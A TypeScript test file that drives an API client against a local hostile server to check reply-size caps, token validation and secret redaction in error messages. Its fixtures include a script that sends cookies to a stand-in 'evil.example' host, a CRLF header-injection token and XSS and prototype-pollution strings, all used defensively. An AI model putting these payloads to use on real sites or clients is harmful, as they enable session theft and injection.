/*
 * Runs the real client against a local HTTP server that sends oversized, malformed or
 * secret-bearing replies. A test first assigns the server's handler, then calls a fresh client and
 * looks at the value or the ApiException that comes out. The checks cover how much of a reply is
 * read, which session token is kept, and what text a user would see. The last part repeats the
 * sign-in and error checks over seeded random damage to valid replies.
 */
import type { ServerResponse } from 'node:http';
import { afterAll, beforeAll, beforeEach, describe, expect, it } from 'vitest';
import { type SeededGenerator, seededGenerator } from '../core/seeded_fixture';
import {
  ApiException,
  friendlyApiError,
  friendlyApiErrorPt,
  imageReplyLimit,
  jsonReplyLimit,
  VintoroApi,
} from './api';
import { type HostileServer, sendJson, startHostileServer, streamWithoutEnd } from './api_hostile_fixture';
import { serverTextLimit } from './api_server_text';

let server: HostileServer;

// One server serves the whole file. A handler stays in place until the next assignment, so a test
// has to set its own before it sends anything.
beforeAll(async () => {
  server = await startHostileServer();
});
afterAll(() => server.close());
// Emptied in place because the server keeps pushing to this same array; a new array would never
// receive the headers.
beforeEach(() => {
  server.authorizations.length = 0;
});

/**
 * The pause resolves at once, so waits the client makes through it cost the tests no time.
 */
const client = () => new VintoroApi(server.url, { pause: async () => {} });

/**
 * Turns a rejection into a plain result, so a test can examine either ending. Callers tell a
 * failure by a defined error, since a success may carry an undefined value.
 */
async function outcome(work: Promise<unknown>): Promise<{ value?: unknown; error?: unknown }> {
  return work.then(
    (value) => ({ value }),
    (error: unknown) => ({ error }),
  );
}

/**
 * Also fails when the work succeeds: the error is then undefined, which is no ApiException. The
 * cast below is sound only after that check.
 */
async function failureOf(work: Promise<unknown>): Promise<ApiException> {
  const { error } = await outcome(work);
  expect(error).toBeInstanceOf(ApiException);
  return error as ApiException;
}

const tooLargeText =
  'A resposta do servidor veio grande demais e foi descartada. Sua mensagem ficou salva; toque em ⋯ para tentar de novo.';

describe('reply size', () => {
  // The cap holds for error bodies as well as good ones, and the failure keeps the status it
  // arrived with.
  it.each([200, 500])('a status %i body without end is given up at the cap', async (status) => {
    // Set by the handler once the request arrives. It counts the bytes handed to the socket,
    // including those still buffered and never read by the client, so the bound below allows 32
    // MiB on top of the cap.
    let streamed: Promise<number> | undefined;
    server.handle = (_request, response) => {
      streamed = streamWithoutEnd(
        response,
        status,
        { 'content-type': 'application/json' },
        '{"detail":"',
        Buffer.alloc(64 * 1024, 'x'),
      );
    };
    const failure = await failureOf(client().appVersion());
    expect([failure.code, failure.status]).toEqual(['reply_too_large', status]);
    // The connection is closed under the server, long before anything like its whole body went out.
    expect(await streamed!).toBeLessThan(jsonReplyLimit + 32 * 1024 * 1024);
  });

  it('a declared length past the cap is refused from the head, without reading the body', async () => {
    let closed: Promise<void> | undefined;
    // Only ten characters of the promised 600,000,000 bytes are sent and the response is never
    // ended, so a client that waited for the body would hang here.
    server.handle = (_request, response) => {
      closed = new Promise((resolve) => response.on('close', () => resolve()));
      response.writeHead(200, { 'content-type': 'application/json', 'content-length': '600000000' });
      response.write('{"value":"');
    };
    const failure = await failureOf(client().appVersion());
    expect(failure.code).toBe('reply_too_large');
    // Resolves only when the connection closes, so this proves that the client dropped it instead
    // of leaving it open.
    await closed;
  });

  // The frame around the filler takes 8 characters, 6 before it and 2 after, and all of it is
  // ASCII, so the body is exactly the requested number of bytes.
  const bodyOf = (bytes: number) => `{"a":"${'x'.repeat(bytes - 8)}"}`;

  // The cap is inclusive: a body of exactly that size is read and one more byte is refused,
  // whether the size is announced or has to be counted on arrival.
  it.each([
    ['with a declared length', 0, 'read', true],
    ['with a declared length', 1, 'refused', true],
    ['sent in chunks', 0, 'read', false],
    ['sent in chunks', 1, 'refused', false],
  ])('a reply %s of the cap plus %i bytes is %s', async (_name, over, expected, declared) => {
    const body = bodyOf(jsonReplyLimit + over);
    server.handle = (_request, response) => {
      response.writeHead(200, {
        'content-type': 'application/json',
        ...(declared ? { 'content-length': String(Buffer.byteLength(body)) } : {}),
      });
      if (declared) response.end(body);
      else {
        // Without a content-length, Node sends the body in chunks, so the client learns the size
        // only by counting.
        response.write(body.slice(0, 1000));
        response.end(body.slice(1000));
      }
    };
    const result = await outcome(client().appVersion());
    if (expected === 'read') expect((result.value as { a: string }).a).toHaveLength(jsonReplyLimit - 8);
    else expect((result.error as ApiException).code).toBe('reply_too_large');
  });

  it('only the image endpoint reads a reply of an image’s size', async () => {
    // The 1,024 characters left free hold the JSON frame and the reply text, so the whole body
    // stays just under the image cap.
    const image = { image_base64: 'A'.repeat(imageReplyLimit - 1024), reply: 'Aqui está.' };
    server.handle = (_request, response) => sendJson(response, 200, image);
    const api = client();
    api.sessionToken = 'sessao-valida-123';
    expect((await api.generateImage('um gato'))['reply']).toBe('Aqui está.');
    // The same body that was just accepted is too large for an endpoint with the ordinary cap.
    expect((await failureOf(api.exportData())).code).toBe('reply_too_large');
    // Here the image alone fills the cap, so the JSON around it pushes the body over.
    server.handle = (_request, response) =>
      sendJson(response, 200, { ...image, image_base64: 'A'.repeat(imageReplyLimit) });
    expect((await failureOf(api.generateImage('um gato'))).code).toBe('reply_too_large');
  });

  // The status 401 is checked before the code, so an expired session is reported even when the
  // reply was also too large. With 200 the code picks the text.
  it.each([
    [200, tooLargeText],
    [401, 'Sessão expirada. Entre de novo para continuar.'],
  ])('a too-large %i reads as its own text', (status, text) => {
    expect(friendlyApiError(new ApiException('reply_too_large', { status }))).toBe(text);
  });
});

describe('sign-in replies', () => {
  // Resolves to the display name; the token is not returned but kept on the client's sessionToken.
  const signIn = (api: VintoroApi, reply: unknown) => {
    server.handle = (_request, response) => sendJson(response, 200, reply);
    return api.confirmEmailCode('ana@example.com', '123456');
  };

  // Values that are not strings must be refused, not converted: the number 12345678 would
  // otherwise turn into a plausible token. A line break inside a token could start a second
  // header, and 8,193 characters is one more than the longest accepted below.
  it.each<[string, unknown]>([
    ['an object', {}],
    ['an object with a toString key', { toString: 'tok' }],
    ['a list', ['tok']],
    ['a number', 12345678],
    ['true', true],
    ['a line break and a second header', 'tok-123\r\nx-injected: 1'],
    ['an inner blank', 'tok 123'],
    ['a tab', 'tok\t123'],
    ['a NUL', 'tok\u0000123'],
    ['a letter outside ASCII', 'tók-123'],
    ['a token longer than a request head takes', 'a'.repeat(8_193)],
    ['a blank', '   '],
  ])('a token that is %s is refused and the held session stays usable', async (_name, token) => {
    const api = client();
    api.sessionToken = 'sessao-antiga-123';
    const failure = await failureOf(signIn(api, { access_token: token, user: { display_name: 'Ana' } }));
    expect(failure.code).toBe('no_session');
    expect(friendlyApiErrorPt(failure)).toBe('O servidor respondeu sem sessão válida. Tente de novo.');
    expect(api.sessionToken).toBe('sessao-antiga-123');
    // The old token must still work and not merely be stored, so another request is sent. The last
    // recorded header is the one to check because the refused sign-in was recorded too.
    server.handle = (_request, response) => sendJson(response, 200, { ok: true });
    await api.exportData();
    expect(server.authorizations.at(-1)).toBe('Bearer sessao-antiga-123');
  });

  // Blanks around a token are trimmed, while a blank inside one is refused above.
  it('a token of visible ASCII is kept trimmed, up to the longest a head takes', async () => {
    const api = client();
    await signIn(api, { access_token: '  eyJ.a-b_c~d+e/f=  ' });
    expect(api.sessionToken).toBe('eyJ.a-b_c~d+e/f=');
    await signIn(api, { access_token: 'a'.repeat(8_192) });
    expect(api.sessionToken).toHaveLength(8_192);
  });

  // An unusable name does not fail the sign-in: the token is accepted and the name reads as an
  // empty string.
  it.each<[string, string, unknown]>([
    ['a text', 'Ana Lúcia', { display_name: 'Ana Lúcia' }],
    ['an object', '', { display_name: { first: 'Ana' } }],
    ['an object with a toString key', '', { display_name: { toString: 'Ana' } }],
    ['a number', '', { display_name: 7 }],
    ['absent', '', {}],
    ['under a user that is a list', '', ['Ana']],
  ])('a display name that is %s reads as %j', async (_name, expected, user) => {
    expect(await signIn(client(), { access_token: 'tok-123456', user })).toBe(expected);
  });
});

describe('server error texts', () => {
  const token = 'sessao-segura-9f8e7d6c';
  // The repeated block is 16 characters, so 7,000 of them add 112,000 and force a cut. The title
  // and body words should survive, while the style and script contents should vanish with their
  // tags.
  const page = (inner: string) =>
    `<!DOCTYPE html><html><head><title>Erro</title><style>body { color: red }</style>` +
    `<script>fetch('https://evil.example/?c=' + document.cookie)</script></head>` +
    `<body><h1>Erro   interno</h1>\n\n<p>${inner}</p>${'<div>ruído</div>'.repeat(7_000)}</body></html>`;

  // Receives the authorization header as it arrived, so a reply can repeat the credential back to
  // the client.
  type Echo = (authorization: string) => { status: number; text?: string; json?: unknown };
  it.each<[string, Echo, unknown]>([
    [
      'a 110 KB HTML page echoing the header',
      (auth) => ({ status: 500, text: page(`Cabeçalho recebido: ${auth}`) }),
      expect.stringMatching(/^Erro Erro interno Cabeçalho recebido: Bearer ••• ruído ruído .*ruído…$/),
    ],
    [
      'the bare token in a detail',
      () => ({ status: 400, json: { detail: `token ${token} inválido` } }),
      'token ••• inválido',
    ],
    [
      'the token inside an object detail',
      () => ({ status: 422, json: { erro: { recebido: token } } }),
      '{"recebido":"•••"}',
    ],
    [
      'credentials of the server',
      () => ({ status: 500, json: { detail: 'falhou: api_key=sk_live_51Habc password: hunter2' } }),
      'falhou: api_key=••• password: •••',
    ],
    [
      'a long opaque key',
      () => ({ status: 500, json: { detail: 'chave 9f86d081884c7d659a2feaa0c55ad015a3bf4f1b expirou' } }),
      'chave ••• expirou',
    ],
    ['markup only', () => ({ status: 502, text: '<html><body><br/></body></html>' }), undefined],
  ])('%s is shown short, plain and without secrets', async (_name, echo, expected) => {
    server.handle = (request, response) => {
      const reply = echo(request.headers.authorization ?? '');
      if (reply.json !== undefined) return sendJson(response, reply.status, reply.json);
      response.writeHead(reply.status, { 'content-type': 'text/html' });
      response.end(reply.text);
    };
    const api = client();
    api.sessionToken = token;
    const failure = await failureOf(
      api.chat({ message: 'oi', history: [], language: 'pt-BR', languageStyle: 'standard' }),
    );
    expect(failure.code).toBe('server_error');
    // toEqual is needed because the expected value may be a pattern matcher, an exact text or
    // undefined.
    expect(failure.serverText).toEqual(expected);
    expect(Array.from(failure.serverText ?? '').length).toBeLessThanOrEqual(serverTextLimit);
    // When only markup was sent there is no server text, so a 502 is shown as "http_502".
    const shown = friendlyApiError(failure);
    expect(shown).not.toContain(token);
    expect(shown).not.toMatch(/[<>]|cookie/);
  });

  // The handler writes the token itself instead of echoing a header, so hiding it has to rest on
  // what the client holds, not on what it sent.
  it('a token the client holds but did not send is hidden too', async () => {
    server.handle = (_request, response) => sendJson(response, 500, { detail: `sua sessão ${token}` });
    const api = client();
    api.sessionToken = token;
    expect((await failureOf(api.appVersion())).serverText).toBe('sua sessão •••');
  });
});

const generator = seededGenerator;

const heldToken = 'sessao-mantida-4b3a2c1d';
/**
 * Chosen to hit different steps of the cleaning: real tags, tags spelled as entities, control and
 * reordering characters, a very long run, and half of a surrogate pair.
 */
const textPieces = [
  'Ana',
  'tok-novo-123456',
  heldToken,
  `Bearer ${heldToken}`,
  '<script>alert(1)</script>',
  '<b>negrito</b>',
  '&lt;i&gt;',
  '\r\n',
  '\u0000',
  '\u202e',
  ' ',
  'ç',
  '🎉',
  'x'.repeat(500),
  '\ud800',
];

/**
 * Returns a damaged variant of the value. Past depth 2 only the first four cases can be drawn, and
 * none of them recurses, so nesting always ends.
 */
function mutated(random: SeededGenerator, value: unknown, depth = 0): unknown {
  const text = () => Array.from({ length: 1 + random.next(4) }, () => random.pick(textPieces)).join('');
  switch (random.next(depth > 2 ? 4 : 7)) {
    case 0:
      return text();
    case 1:
      return random.pick([null, true, 0, -1.5, 12345678, [], {}]);
    case 2:
      // The computed key makes "__proto__" an ordinary own property that JSON.stringify writes
      // out; the plain spelling would set the prototype instead.
      return { toString: text(), ['__proto__']: text(), valueOf: 1 };
    case 3:
      return value;
    case 4:
      return [mutated(random, value, depth + 1)];
    default: {
      if (value === null || typeof value !== 'object' || Array.isArray(value))
        return mutated(random, value, depth + 1);
      // Copied before changing, because the samples are shared by every round and seed.
      const copy: Record<string, unknown> = { ...(value as Record<string, unknown>) };
      const keys = Object.keys(copy);
      if (keys.length > 0 && random.next(4) === 0) delete copy[random.pick(keys)];
      // The keys were listed before the deletion, so a removed key can be drawn again and return
      // with a value mutated from undefined.
      const key =
        keys.length > 0 && random.next(3) > 0
          ? random.pick(keys)
          : random.pick(['erro', 'detail', 'message', 'user']);
      copy[key] = mutated(random, copy[key], depth + 1);
      return copy;
    }
  }
}

/**
 * Two draws in five damage the JSON itself, by cutting it short or by inserting a piece; the
 * others send it intact. The added 1 lets the position fall at the very end as well.
 */
function bodyText(random: SeededGenerator, value: unknown): string {
  const json = JSON.stringify(value) ?? '';
  switch (random.next(5)) {
    case 0:
      return json.slice(0, random.next(json.length + 1));
    case 1: {
      const at = random.next(json.length + 1);
      return json.slice(0, at) + random.pick(textPieces) + json.slice(at);
    }
    default:
      return json;
  }
}

describe('generated replies', () => {
  const valid: readonly unknown[] = [
    { access_token: 'tok-novo-123456', user: { display_name: 'Ana' } },
    { detail: 'Código inválido ou expirado.' },
    { detail: { erro: 'e1', message: 'm1' } },
    { erro: 'Limite diário atingido' },
  ];

  // Four seeds of 60 rounds give 240 replies. A failure message names the seed, the round and the
  // start of the body, so the case can be found again.
  it.each([1, 2, 3, 4])(
    'seed %i: a mutated sign-in reply never breaks the client or leaks a token',
    async (seed) => {
      const random = generator(seed);
      for (let round = 0; round < 60; round++) {
        const status = random.pick([200, 201, 400, 401, 422, 500, 502, 503]);
        const text = bodyText(random, mutated(random, random.pick(valid)));
        const context = `seed ${seed} round ${round}: ${status} ${text.slice(0, 200)}`;
        server.handle = (request, response: ServerResponse) => {
          // The closing export request gets a fixed good answer, so it can fail only because of
          // the client or the token it kept.
          if (request.url === '/v1/auth/export') return sendJson(response, 200, { ok: true });
          response.writeHead(status, { 'content-type': 'application/json' });
          response.end(text);
        };
        const api = client();
        api.sessionToken = heldToken;
        const { value, error } = await outcome(
          random.next(2) === 0 ? api.confirmEmailCode('ana@example.com', '123456') : api.guestLogin(),
        );
        // A failed sign-in must leave the held token untouched, while a successful one must leave
        // a token of 1 to 8,192 visible ASCII characters.
        if (error !== undefined) {
          expect(error, context).toBeInstanceOf(ApiException);
          const shown = friendlyApiError(error);
          expect(shown, context).not.toContain(heldToken);
          expect(shown, context).not.toMatch(/<[A-Za-z/!?]|[\u0000-\u001f\u202e]/);
          // Counted in whole characters, not UTF-16 units. The client's own fixed sentences are
          // not cut to serverTextLimit, hence the floor of 200.
          expect(Array.from(shown).length, context).toBeLessThanOrEqual(Math.max(serverTextLimit, 200));
          expect(api.sessionToken, context).toBe(heldToken);
        } else {
          expect(value === undefined || typeof value === 'string', context).toBe(true);
          expect(api.sessionToken, context).toMatch(/^[\x21-\x7e]{1,8192}$/);
        }
        // whatever was kept can be sent in a request head
        expect(await outcome(api.exportData()), context).toEqual({ value: { ok: true } });
      }
    },
  );
});
